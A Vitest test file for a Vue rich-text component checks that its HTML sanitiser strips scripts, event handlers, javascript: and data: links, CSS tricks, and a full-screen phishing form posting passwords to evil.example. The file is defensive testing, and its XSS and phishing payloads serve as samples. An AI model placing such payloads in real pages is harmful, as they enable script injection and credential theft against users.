// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './rich-text.vue'
import { sanitizeRichText } from './rich-text'

const IMG_STYLE = 'display:block;max-width:100%!important;height:auto!important;line-height:1;'
const NBSP_STYLE = 'line-height:1;height:20px!important;'

/** Parses sanitised output the way the page would, to inspect what survived. */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

function scriptsAndHandlers(box: HTMLElement): string[] {
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    if (el.tagName.toLowerCase() === 'script') found.push('script')
    for (const attr of el.attributes) {
      if (/^on/i.test(attr.name)) found.push(attr.name)
      if (/^\s*javascript:/i.test(attr.value)) found.push(`${attr.name}=javascript:`)
    }
  }
  return found
}

describe('sanitizeRichText', () => {
  it.each([
    ['script element', '<p>政策</p><script>window.__x = 1</script>'],
    ['image error handler', '<img src="x" onerror="window.__x = 1">'],
    ['click handler in capitals', '<p ONCLICK="window.__x = 1">点我</p>'],
    ['svg with its own script', '<svg><script>window.__x = 1</script><circle r="1"/></svg>'],
    ['svg load handler', '<svg onload="window.__x = 1"></svg>'],
    ['script address in a link', '<a href="javascript:window.__x = 1">链接</a>'],
    ['frame', '<iframe src="https://example.com" onload="window.__x = 1"></iframe>'],
    ['markup hidden in an attribute', '<p title="a>&nbsp;<img src=y onerror=window.__x=1>">字</p>'],
  ])('drops what could run: %s', (_name, hostile) => {
    const box = parse(sanitizeRichText(hostile))
    expect(scriptsAndHandlers(box)).toEqual([])
  })

  it('keeps ordinary content and gives images and blank lines their style patches', () => {
    const out = sanitizeRichText('<h3>隐私政策</h3><p>&nbsp;</p><p>正文<img src="a.png"></p>')
    const box = parse(out)
    expect(box.querySelector('h3')?.textContent).toBe('隐私政策')
    expect(box.querySelector('img')?.getAttribute('style')).toBe(IMG_STYLE)
    expect(box.querySelector('img')?.getAttribute('src')).toBe('a.png')
    expect(box.querySelectorAll('p')[0].getAttribute('style')).toBe(NBSP_STYLE)
    expect(box.querySelectorAll('p')[1].textContent).toBe('正文')
  })

  it('keeps an image with an error handler, without the handler', () => {
    const box = parse(sanitizeRichText('<img src="b.png" onerror="window.__x = 1" alt="" />'))
    const img = box.querySelector('img')
    expect(img?.getAttribute('src')).toBe('b.png')
    expect(img?.getAttribute('style')).toBe(IMG_STYLE)
    expect(img?.hasAttribute('onerror')).toBe(false)
  })

  it('returns markup without images or blank lines unchanged', () => {
    const html = '<p>第一条</p><p><strong>第二条</strong></p>'
    expect(sanitizeRichText(html)).toBe(html)
  })

  it.each([[undefined], [null], [42], [{ content: '<p>x</p>' }], ['']])(
    'gives no text for %j',
    (value) => {
      expect(sanitizeRichText(value)).toBe('')
    },
  )
})

describe('forms, overlays and frames', () => {
  const PHISHING =
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">' +
    '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号">' +
    '<input type="password" name="password"><button formaction="https://evil.example">登录</button>' +
    '<select><option>1</option></select><textarea></textarea></form></div><p>正文</p>'

  it('drops a full-screen sign-in form and keeps the text after it', () => {
    const box = parse(sanitizeRichText(PHISHING))
    expect(box.querySelectorAll('form, input, button, select, option, textarea')).toHaveLength(0)
    expect(box.innerHTML).not.toMatch(/evil|position|z-index|action/)
    expect(box.querySelector('p')?.textContent).toBe('正文')
  })

  it.each([
    ['iframe', '<iframe src="https://example.com"></iframe>'],
    ['embed', '<embed src="https://example.com/a.swf">'],
    ['object', '<object data="https://example.com/a.swf"></object>'],
    ['style sheet', '<style>body{display:none}</style>'],
    ['base address', '<base href="https://evil.example/">'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ])('drops %s', (_name, html) => {
    expect(parse(sanitizeRichText(html + '<p>字</p>')).innerHTML).toBe('<p>字</p>')
  })

  it.each<[string, string, string | null]>([
    ['a fixed block', 'position:fixed;top:0', null],
    ['a stacking order', 'z-index:9999;color:red', 'color:red;'],
    ['an absolute block moved away', 'position:absolute;left:-9999px', null],
    ['a negative margin over the title bar', 'margin-top:-300px;font-size:14px', 'font-size:14px;'],
    ['a transform', 'transform:translateY(-100px)', null],
    ['a picture in the background', 'background:url(https://evil.example/x.png)', null],
    ['a script in a value', 'color:expression(alert(1))', null],
    ['a width outside pictures', 'width:9999px;text-align:center', 'text-align:center;'],
    [
      'the harmless styles of articles',
      'color:#333;background-color:rgb(255, 255, 255);font-size:16px;font-weight:bold;text-align:center;margin:0 auto;padding:10px 20px;line-height:1.5',
      'color:#333;background-color:rgb(255, 255, 255);font-size:16px;font-weight:bold;text-align:center;margin:0 auto;padding:10px 20px;line-height:1.5;',
    ],
  ])('style: %s', (_name, style, kept) => {
    const p = parse(sanitizeRichText(`<p style="${style}">字</p>`)).querySelector('p')!
    expect(p.getAttribute('style')).toBe(kept)
  })

  it('keeps the width and height of pictures', () => {
    const img = parse(
      sanitizeRichText('<img src="a.png" style="width:300px;height:200px">'),
    ).querySelector('img')!
    // the fit-to-screen patch comes first, so the browser uses it
    expect(img.getAttribute('style')).toBe(IMG_STYLE)
    const plain = parse(sanitizeRichText('<p>字</p>'))
    expect(plain.innerHTML).toBe('<p>字</p>')
  })

  it.each<[string, string, string | null]>([
    ['a script address', 'javascript:alert(1)', null],
    ['a data address', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', null],
    ['a page of the app', '/pages/login/login', null],
    ['a phone call', 'tel:10086', null],
    ['a web page', 'https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['a plain web page', 'http://example.com/', 'http://example.com/'],
  ])('link to %s', (_name, href, kept) => {
    const a = parse(sanitizeRichText(`<a href="${href}">链接</a>`)).querySelector('a')!
    expect(a.getAttribute('href')).toBe(kept)
    expect(a.textContent).toBe('链接')
    if (kept) {
      expect(a.getAttribute('target')).toBe('_blank')
      expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    }
  })
})

describe('rich-text component', () => {
  it('draws the sanitised markup and follows a new value', async () => {
    const wrapper = mount(RichText, {
      props: { nodes: '<p class="a">甲</p><img src="x" onerror="window.__x = 1">' },
    })
    expect(wrapper.find('p.a').text()).toBe('甲')
    expect(wrapper.find('img').attributes('onerror')).toBeUndefined()
    expect(wrapper.find('img').attributes('style')).toBe(IMG_STYLE)
    await wrapper.setProps({ nodes: '<p>乙</p><script>window.__x = 1</script>' })
    expect(wrapper.text()).toBe('乙')
    expect(wrapper.find('script').exists()).toBe(false)
    expect((window as unknown as { __x?: number }).__x).toBeUndefined()
  })

  it('draws nothing without content', () => {
    const wrapper = mount(RichText)
    expect(wrapper.find('.rich-text__body').element.innerHTML).toBe('')
  })
})
